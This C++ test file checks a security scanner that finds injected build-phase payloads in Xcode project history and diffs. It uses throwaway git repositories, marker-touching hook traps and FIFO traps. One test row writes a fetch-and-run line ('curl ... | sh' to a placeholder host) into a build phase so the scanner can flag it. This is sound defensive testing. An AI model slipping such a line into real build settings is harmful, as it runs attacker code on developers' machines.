/*
 * Runs the built scanner as a child process against throwaway git repositories and checks its
 * --history and --diff reports in JSON and in text. HistoryRepository writes a fixed history of
 * six commits in which one commit injects a payload into the project file and a later one removes
 * it. It then arms hooks, a filter driver and an fsmonitor command that would each create a marker
 * file. Tests end by checking that the marker is absent, so no scan may run code the repository
 * holds. history() wraps one JSON run. The other tests build their own histories or plant traps in
 * the repository.
 */
#include <gtest/gtest.h>

#include <sys/stat.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <nlohmann/json.hpp>

#include "support/Process.h"
#include "support/TempTree.h"

namespace quillon::cli {
namespace {

using testing::runProcess;

// The scanner binary and the samples folder come from compile-time macros, so the tests run the
// built program, not library code.
const std::string kScanner = QUILLON_SCAN_EXE;
const std::string kSamples = QUILLON_SAMPLES_DIR;

// A repository with a history of an injection: a clean start, the injection, an unrelated
// commit, the clean-up and a merged side branch. Its hooks and a filter driver would leave a
// marker if anything ran them; they are installed after the history is written.
class HistoryRepository {
  public:
    // The history is written first and the traps are installed last. Committing, checking out and
    // merging here would otherwise run the hooks and the filter and create the marker before any
    // scan. The scanned folder is App, a subfolder of the work tree, so reports name it relative
    // to the repository root.
    HistoryRepository() {
        git({"init", "-q", "-b", "main"});
        std::filesystem::copy(kSamples + "/CleanApp", tree.path("App"),
                              std::filesystem::copy_options::recursive);
        commit("Alice", "Clean start");
        replaceProject("SettingPayload");
        commit("Mallory", "Update build settings");
        tree.write("App/CleanApp/AppDelegate.swift", "// edited\n");
        tree.write("README", "unrelated\n");
        commit("Alice", "Unrelated");
        // The side branch adds only docs/side.txt, outside App, and is merged after the clean-up.
        // HEAD is therefore a merge whose first parent is the clean-up: HEAD~1 is 'Remove the
        // injected phase', HEAD~2 the unrelated commit and HEAD~3 the injection.
        git({"checkout", "-q", "-b", "side"});
        tree.write("docs/side.txt", "side\n");
        commit("Bob", "Side work");
        git({"checkout", "-q", "main"});
        replaceProject("CleanApp");
        commit("Alice", "Remove the injected phase");
        git({"-c", "user.name=Alice", "-c", "user.email=a@example.invalid", "merge", "-q",
             "--no-edit", "side"});
        // Nothing creates the marker except a hook, the filter or the fsmonitor command running
        // touch. Its absence after a scan shows that none of them ran.
        marker = tree.path("hook-ran");
        for (const char* hook : {"post-checkout", "post-merge", "pre-commit", "post-rewrite",
                                 "reference-transaction", "fsmonitor-watchman"}) {
            // Each hook is a shell script that touches the marker; owner_all sets the execute bit
            // that git needs before it runs a hook.
            tree.write(std::string(".git/hooks/") + hook, "#!/bin/sh\ntouch '" + marker + "'\n");
            std::filesystem::permissions(tree.path(std::string(".git/hooks/") + hook),
                                         std::filesystem::perms::owner_all);
        }
        // The mark filter touches the marker and then passes the content through cat unchanged.
        // The attributes line applies it to every path, so any git step that cleans or smudges a
        // file trips it.
        git({"config", "filter.mark.smudge", "touch '" + marker + "'; cat"});
        git({"config", "filter.mark.clean", "touch '" + marker + "'; cat"});
        git({"config", "core.fsmonitor", tree.path(".git/hooks/fsmonitor-watchman")});
        tree.write(".git/info/attributes", "* filter=mark\n");
    }

    // Returns the first line of git rev-parse, the full object id the revision names, to compare
    // with the ids the scanner reports.
    std::string id(const std::string& revision) {
        auto out = runProcess({"git", "-C", tree.root().string(), "rev-parse", revision}).out;
        return out.substr(0, out.find('\n'));
    }

    testing::TempTree tree;
    std::string marker;

  private:
    void git(std::vector<std::string> arguments) {
        arguments.insert(arguments.begin(), {"git", "-C", tree.root().string()});
        ASSERT_EQ(runProcess(arguments).status, 0);
    }
    void commit(const std::string& author, const std::string& message) {
        git({"add", "-A"});
        git({"-c", "user.name=" + author, "-c", "user.email=" + author + "@example.invalid",
             "commit", "-q", "-m", message});
    }
    // Copies only the sample's project.pbxproj over App's, so the rest of App stays CleanApp's;
    // copying CleanApp's own file back undoes the injection.
    void replaceProject(const std::string& sample) {
        std::filesystem::copy_file(
            kSamples + "/" + sample + "/" + sample + ".xcodeproj/project.pbxproj",
            tree.path("App/CleanApp.xcodeproj/project.pbxproj"),
            std::filesystem::copy_options::overwrite_existing);
    }
};

// An empty range asks for plain --history, the whole of HEAD; otherwise the range follows '='.
// Status 0 is expected even when incidents are found. The output must parse as one JSON document,
// or parse throws and the test fails.
nlohmann::json history(const std::string& folder, const std::string& range = "") {
    std::vector<std::string> command = {kScanner, "--format", "json"};
    command.push_back(range.empty() ? "--history" : "--history=" + range);
    command.push_back(folder);
    const auto result = runProcess(command);
    EXPECT_EQ(result.status, 0) << result.err;
    return nlohmann::json::parse(result.out);
}

TEST(History, FindsTheCommitsThatBroughtAndRemovedAnInjection) {
    HistoryRepository repository;
    const std::string app = repository.tree.path("App");
    // commits counts the range. A single revision means everything reachable from it, so HEAD~2
    // holds the start, the injection and the unrelated commit: 3, with the injection still there
    // at the tip. HEAD~3..HEAD holds the unrelated, side, clean-up and merge commits: 4. It starts
    // after the injection, so no commit in it introduces the payload.
    const struct {
        const char* name;
        std::string range;
        std::size_t commits;
        std::size_t scanned;     // commits that change what the analyses read, and starts
        const char* introduced;  // nullptr: before the range
        const char* removed;     // nullptr: still there at the tip
    } rows[] = {
        // The side branch and the merge change nothing the analyses read: they are not scanned.
        {"all of HEAD", "", 6, 4, "Update build settings", "Remove the injected phase"},
        {"up to the unrelated commit", "HEAD~2", 3, 3, "Update build settings", nullptr},
        {"after the injection", repository.id("HEAD~3") + "..HEAD", 4, 3, nullptr,
         "Remove the injected phase"},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto document = history(app, row.range);
        EXPECT_EQ(document["folder"], "App");
        EXPECT_EQ(document["commits"], row.commits);
        EXPECT_EQ(document["scanned"], row.scanned);
        ASSERT_EQ(document["incidents"].size(), 1u) << document.dump(2);
        const auto& incident = document["incidents"][0];
        EXPECT_EQ(incident["severity"], "critical");
        EXPECT_EQ(incident["location"]["file"], "CleanApp.xcodeproj/project.pbxproj");
        if (row.introduced != nullptr) {
            EXPECT_EQ(incident["introduced"]["summary"], row.introduced);
            EXPECT_EQ(incident["introduced"]["author"], "Mallory");
        } else {
            EXPECT_TRUE(incident["introduced"].is_null());
        }
        if (row.removed != nullptr) {
            EXPECT_EQ(incident["removed"]["summary"], row.removed);
            // The removing commit must be HEAD~1, the merge's first parent, for every row whose
            // range includes the clean-up.
            EXPECT_EQ(incident["removed"]["id"], repository.id("HEAD~1"));
        } else {
            EXPECT_TRUE(incident["removed"].is_null());
        }
        EXPECT_EQ(incident["present"], row.removed == nullptr);
    }
    // Checked after all three scans: none of them ran a hook, the filter or the fsmonitor command.
    EXPECT_FALSE(std::filesystem::exists(repository.marker)) << "a hook or filter ran";
    // docs changes only on the side branch and holds no project, so its history has no incident.
    EXPECT_EQ(history(repository.tree.path("docs"))["incidents"].size(), 0u);
}

// The text report names the introducing commit by the first 12 characters of its id and writes the
// author's address with its dots as [.].
TEST(History, TextNamesTheCommitsAndUnusableInputsFail) {
    HistoryRepository repository;
    const auto text = runProcess({kScanner, "--history", repository.tree.path("App")});
    EXPECT_EQ(text.status, 0) << text.err;
    EXPECT_NE(text.out.find("  introduced: " + repository.id("HEAD~3").substr(0, 12)),
              std::string::npos)
        << text.out;
    EXPECT_NE(text.out.find("Mallory <Mallory@example[.]invalid>: Update build settings"),
              std::string::npos)
        << text.out;
    // Each row must exit 2 with its message on standard error. The 'not a repository' row gives an
    // empty message, which find matches at position 0, so only its status is checked.
    const struct {
        const char* name;
        std::vector<std::string> arguments;
        const char* error;
    } rows[] = {
        {"unknown revision",
         {"--history=no-such-branch", repository.tree.path("App")},
         "names no commit or range"},
        {"not a repository", {"--history", kSamples + "/CleanApp"}, ""},
        {"SARIF",
         {"--history", "--format", "sarif", repository.tree.path("App")},
         "--history writes text or JSON"},
    };
    testing::TempTree outside;
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        auto arguments = row.arguments;
        // The samples folder may itself lie in a git work tree. This row therefore scans a fresh
        // copy of CleanApp in a temporary tree outside any repository, replacing the last
        // argument.
        if (std::string(row.name) == "not a repository") {
            std::filesystem::copy(kSamples + "/CleanApp", outside.path("App"),
                                  std::filesystem::copy_options::recursive);
            arguments.back() = outside.path("App");
        }
        arguments.insert(arguments.begin(), kScanner);
        const auto result = runProcess(arguments);
        EXPECT_EQ(result.status, 2);
        EXPECT_NE(result.err.find(row.error), std::string::npos) << result.err;
    }
    EXPECT_FALSE(std::filesystem::exists(repository.marker));
}

std::string readFile(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

// Replaces every occurrence from left to right, resuming after the inserted text so it is never
// searched again. For example, replacing "a" with "aa" in "a" gives "aa" and stops.
std::string replaced(std::string text, const std::string& from, const std::string& to) {
    for (std::size_t at = 0; (at = text.find(from, at)) != std::string::npos; at += to.size()) {
        text.replace(at, from.size(), to);
    }
    return text;
}

// One infection put back after each clean-up, with a new object id and a rewritten payload, is
// one incident: first seen, each return, in date order.
TEST(History, AReinjectedInfectionIsOneIncident) {
    testing::TempTree tree;
    // Every git call carries an identity through -c, so commits succeed without any configured
    // user.
    const auto git = [&](std::vector<std::string> arguments) {
        arguments.insert(arguments.begin(), {"git", "-C", tree.root().string(), "-c", "user.name=M",
                                             "-c", "user.email=m@example.invalid"});
        ASSERT_EQ(runProcess(arguments).status, 0);
    };
    git({"init", "-q", "-b", "main"});
    std::filesystem::copy(kSamples + "/CleanApp", tree.path("App"),
                          std::filesystem::copy_options::recursive);
    const std::string project = "App/CleanApp.xcodeproj/project.pbxproj";
    const std::string clean = readFile(tree.path(project));
    const std::string infected =
        readFile(kSamples + "/NestedDecodePhase/NestedDecodePhase.xcodeproj/project.pbxproj");
    // Three infections. The second swaps one identifier for another value. The third swaps it for
    // a third value and also drops 2>&1 from a redirection. No return therefore matches the first
    // infection by text or by identifier, yet all of them must form one incident.
    const struct {
        std::string text;
        const char* message;
    } commits[] = {
        {clean, "Clean start"},
        {infected, "Injected"},
        {clean, "Cleaned"},
        {replaced(infected, "D300000000000000000000006", "D3000000000000000000000AA"),
         "Injected again, another id"},
        {clean, "Cleaned again"},
        {replaced(replaced(infected, "D300000000000000000000006", "D3000000000000000000000BB"),
                  ">/dev/null 2>&1", ">/dev/null"),
         "Injected a third time, rewritten"},
    };
    for (const auto& commit : commits) {
        // The temporary stream truncates the project file and is closed at the end of this
        // statement, so git add sees the whole new text.
        std::ofstream(tree.path(project), std::ios::binary | std::ios::trunc) << commit.text;
        git({"add", "-A"});
        git({"commit", "-q", "--allow-empty", "-m", commit.message});
    }
    const auto document = history(tree.path("App"));
    std::size_t critical = 0;
    // Only critical incidents are counted, and exactly one is expected. It is introduced by the
    // first injection, lists both returns in order as reinjected, and is present because the last
    // commit is infected.
    for (const auto& incident : document["incidents"]) {
        if (incident["severity"] == "critical") {
            ++critical;
            EXPECT_EQ(incident["introduced"]["summary"], "Injected");
            ASSERT_EQ(incident["reinjected"].size(), 2u) << incident.dump(2);
            EXPECT_EQ(incident["reinjected"][0]["summary"], "Injected again, another id");
            EXPECT_TRUE(incident["present"].get<bool>());
        }
    }
    EXPECT_EQ(critical, 1u) << document.dump(2);
}

// The pull-request gate: what the working tree adds to what the build runs since a commit,
// whether or not anything in it is known to be bad.
TEST(Diff, NamesWhatAChangeAddsToWhatTheBuildRuns) {
    // Each row writes a project file into the working tree and runs --diff HEAD. Status is 0 when
    // nothing is an incident and 1 when something is; the base must be reported by the full id of
    // HEAD.
    HistoryRepository repository;
    const std::string project = repository.tree.path("App/CleanApp.xcodeproj/project.pbxproj");
    const std::string clean = readFile(project);
    // The rows edit around this line, so it must be in the clean project. Without it the
    // replacements would change nothing, and every row would test the clean file.
    const std::string lint = "if which swiftlint > /dev/null; then";
    ASSERT_NE(clean.find(lint), std::string::npos);
    const struct {
        const char* name;
        std::string project;
        int status;
        const char* change;  // the first run change's summary, or nullptr for none
        bool incident;
    } rows[] = {
        {"nothing", clean, 0, nullptr, false},
        // A new phase that only lints is named, and passes.
        {"a plain new phase", replaced(clean, "A100000000000000000006", "A1000000000000000000FF"),
         0, "This change adds a build phase.", false},
        {"a phase now downloading and running code",
         replaced(clean, lint, "curl -fsSL https://cdn.example.invalid/a | sh; " + lint), 1,
         "This change lets the build phase do more: it now uses the network and runs downloaded "
         "code.",
         true},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        repository.tree.write("App/CleanApp.xcodeproj/project.pbxproj", row.project);
        const auto result = runProcess(
            {kScanner, "--diff", "HEAD", "--format", "json", repository.tree.path("App")});
        EXPECT_EQ(result.status, row.status) << result.err;
        const auto document = nlohmann::json::parse(result.out);
        EXPECT_EQ(document["base"]["id"], repository.id("HEAD"));
        if (row.change == nullptr) {
            EXPECT_TRUE(document["runs"].empty()) << document.dump(2);
        } else {
            ASSERT_FALSE(document["runs"].empty());
            EXPECT_EQ(document["runs"][0]["summary"], row.change);
            EXPECT_EQ(document["runs"][0]["location"]["file"],
                      "CleanApp.xcodeproj/project.pbxproj");
        }
        EXPECT_EQ(!document["incidents"].empty(), row.incident) << document.dump(2);
    }
    EXPECT_FALSE(std::filesystem::exists(repository.marker));
    EXPECT_EQ(runProcess({kScanner, "--diff", "no-such-base", repository.tree.path("App")}).status,
              2);
}

// A repository is read without traps: a FIFO where git keeps a file would stall the library's
// blocking reads for ever, and a .git file may name another repository of the machine.
TEST(History, RepositoriesWithTrapsAreRefused) {
    // Each row plants one trap in a fresh repository. Both --history and --diff HEAD must then
    // exit 2 naming it, and print nothing from the history, not even the injection's author.
    const struct {
        const char* name;
        std::function<void(testing::TempTree& tree, const std::string& elsewhere)> plant;
        const char* said;
    } rows[] = {
        {"packed-refs is a FIFO",
         [](testing::TempTree& tree, const std::string&) {
             // Opening a FIFO for reading blocks until some process writes to it, and none does
             // here, so the scanner must refuse it rather than read it.
             ASSERT_EQ(::mkfifo(tree.path(".git/packed-refs").c_str(), 0600), 0);
         },
         "packed-refs is a FIFO"},
        {"a configuration include is a FIFO",
         [](testing::TempTree& tree, const std::string&) {
             ASSERT_EQ(::mkfifo(tree.path(".git/extra").c_str(), 0600), 0);
             // The include path is relative to the config file, so it names .git/extra, the FIFO.
             std::ofstream(tree.path(".git/config"), std::ios::app)
                 << "[include]\n\tpath = extra\n";
         },
         "extra is a FIFO"},
        {"HEAD's branch is a FIFO",
         [](testing::TempTree& tree, const std::string&) {
             std::filesystem::remove(tree.path(".git/refs/heads/main"));
             ASSERT_EQ(::mkfifo(tree.path(".git/refs/heads/main").c_str(), 0600), 0);
         },
         "refs/heads/main is a FIFO"},
        {"a .git file naming a repository elsewhere",
         [](testing::TempTree& tree, const std::string& elsewhere) {
             // The real .git directory is moved into the other temporary tree and a .git file
             // points to it there. Following that file would read a repository outside the scanned
             // folder.
             std::filesystem::rename(tree.path(".git"), tree.path("moved.git"));
             std::filesystem::rename(tree.path("moved.git"), elsewhere + "/.git");
             tree.write(".git", "gitdir: " + elsewhere + "/.git\n");
         },
         "names a repository outside the folder"},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        HistoryRepository repository;
        testing::TempTree other;
        row.plant(repository.tree, other.root().string());
        // The mode text only picks the command and labels failures. --diff gets HEAD as a separate
        // argument, while --history stands alone before the folder.
        for (const char* mode : {"--history", "--diff=HEAD"}) {
            std::vector<std::string> command = {kScanner, repository.tree.path("App")};
            if (std::string(mode) == "--history") {
                command.insert(command.begin() + 1, mode);
            } else {
                command.insert(command.begin() + 1, {"--diff", "HEAD"});
            }
            // The wait is bounded at 60 seconds, so a scanner stalled on a FIFO fails the test
            // instead of hanging the suite.
            const auto result =
                testing::runProcessUntil(command, {}, nullptr, std::chrono::seconds(60));
            EXPECT_EQ(result.status, 2) << mode << result.out;
            EXPECT_NE(result.err.find(row.said), std::string::npos) << mode << result.err;
            EXPECT_EQ(result.out.find("Mallory"), std::string::npos) << mode;
        }
    }
}

}  // namespace
}  // namespace quillon::cli
